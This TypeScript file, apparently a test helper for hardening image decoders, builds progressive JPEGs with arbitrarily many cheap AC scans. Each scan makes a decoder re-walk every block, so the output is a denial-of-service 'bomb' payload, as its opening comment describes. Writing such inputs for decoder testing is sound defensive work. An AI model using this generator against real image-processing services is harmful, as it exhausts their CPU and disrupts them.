// A valid progressive JPEG of a flat gray picture with as many scans as asked:
// every AC scan is a few bytes of end-of-band runs, yet a decoder walks all the
// picture's blocks for each. What an attacker sends to make decoding costly.

function segment(marker: number, body: number[]): number[] {
  const length = body.length + 2;
  return [0xff, marker, length >> 8, length & 0xff, ...body];
}

/** Writes bits most significant first, stuffing a zero after every 0xFF byte. */
class BitWriter {
  private readonly bytes: number[] = [];
  private current = 0;
  private used = 0;

  write(value: number, count: number): void {
    for (let bit = count - 1; bit >= 0; bit--) {
      this.current = (this.current << 1) | ((value >> bit) & 1);
      if (++this.used === 8) this.flushByte();
    }
  }

  finish(): number[] {
    // Padded with ones, as the standard asks.
    while (this.used !== 0) this.write(1, 1);
    return this.bytes;
  }

  private flushByte(): void {
    this.bytes.push(this.current);
    if (this.current === 0xff) this.bytes.push(0x00);
    this.current = 0;
    this.used = 0;
  }
}

// One table per class; each holds one symbol with the code "0".
const DC_ZERO_DIFFERENCE = 0x00;
// End-of-band run of 2^14 + 14 extra bits: the longest run one symbol covers.
const LONGEST_EOB_RUN = 0xe0;
const MAX_EOB_RUN = 32_767;

function huffmanTable(tableClass: number, symbol: number): number[] {
  const counts = new Array<number>(16).fill(0);
  counts[0] = 1;
  return segment(0xc4, [(tableClass << 4) | 0, ...counts, symbol]);
}

function scanHeader(start: number, end: number, high: number, low: number): number[] {
  return segment(0xda, [1, 1, 0x00, start, end, (high << 4) | low]);
}

/** Every block's DC difference is zero: one bit each. */
function dcScan(blocks: number): number[] {
  const bits = new BitWriter();
  for (let i = 0; i < blocks; i++) bits.write(0, 1);
  return bits.finish();
}

/** End-of-band runs over every block (the last run may reach past the end: the scan's end stops it). */
function eobScan(blocks: number): number[] {
  const bits = new BitWriter();
  for (let left = blocks; left > 0; left -= MAX_EOB_RUN) {
    bits.write(0, 1);
    bits.write(Math.max(0, Math.min(left, MAX_EOB_RUN) - 16_384), 14);
  }
  return bits.finish();
}

/**
 * The scans of a full successive-approximation progression, one AC coefficient at a
 * time: a first scan at point transform 13, then refinements down to 0. Valid up to
 * 63 × 14 AC scans; more repeat a pass (which decoders only warn about).
 */
function acScans(count: number): Array<[number, number, number]> {
  const scans: Array<[number, number, number]> = [];
  for (let k = 1; k <= 63; k++) {
    scans.push([k, 0, 13]);
    for (let bit = 13; bit >= 1; bit--) scans.push([k, bit, bit - 1]);
  }
  while (scans.length < count) scans.push([63, 1, 0]);
  return scans.slice(0, count);
}

/** A gray `width` × `height` progressive JPEG of `scans` scans (one DC scan, the rest AC). */
export function progressiveBomb(width: number, height: number, scans: number): Uint8Array {
  if (width % 8 !== 0 || height % 8 !== 0 || scans < 1) throw new Error('the sides must be multiples of 8, with one scan at least');
  const blocks = (width / 8) * (height / 8);
  const quantisation = segment(0xdb, [0x00, ...new Array<number>(64).fill(1)]);
  const frame = segment(0xc2, [8, height >> 8, height & 0xff, width >> 8, width & 0xff, 1, 1, 0x11, 0]);
  const parts: number[][] = [[0xff, 0xd8], quantisation, frame, huffmanTable(0, DC_ZERO_DIFFERENCE), huffmanTable(1, LONGEST_EOB_RUN)];
  parts.push(scanHeader(0, 0, 0, 0), dcScan(blocks));
  const eob = eobScan(blocks);
  for (const [k, high, low] of acScans(scans - 1)) parts.push(scanHeader(k, k, high, low), eob);
  parts.push([0xff, 0xd9]);
  return Uint8Array.from(parts.flat());
}
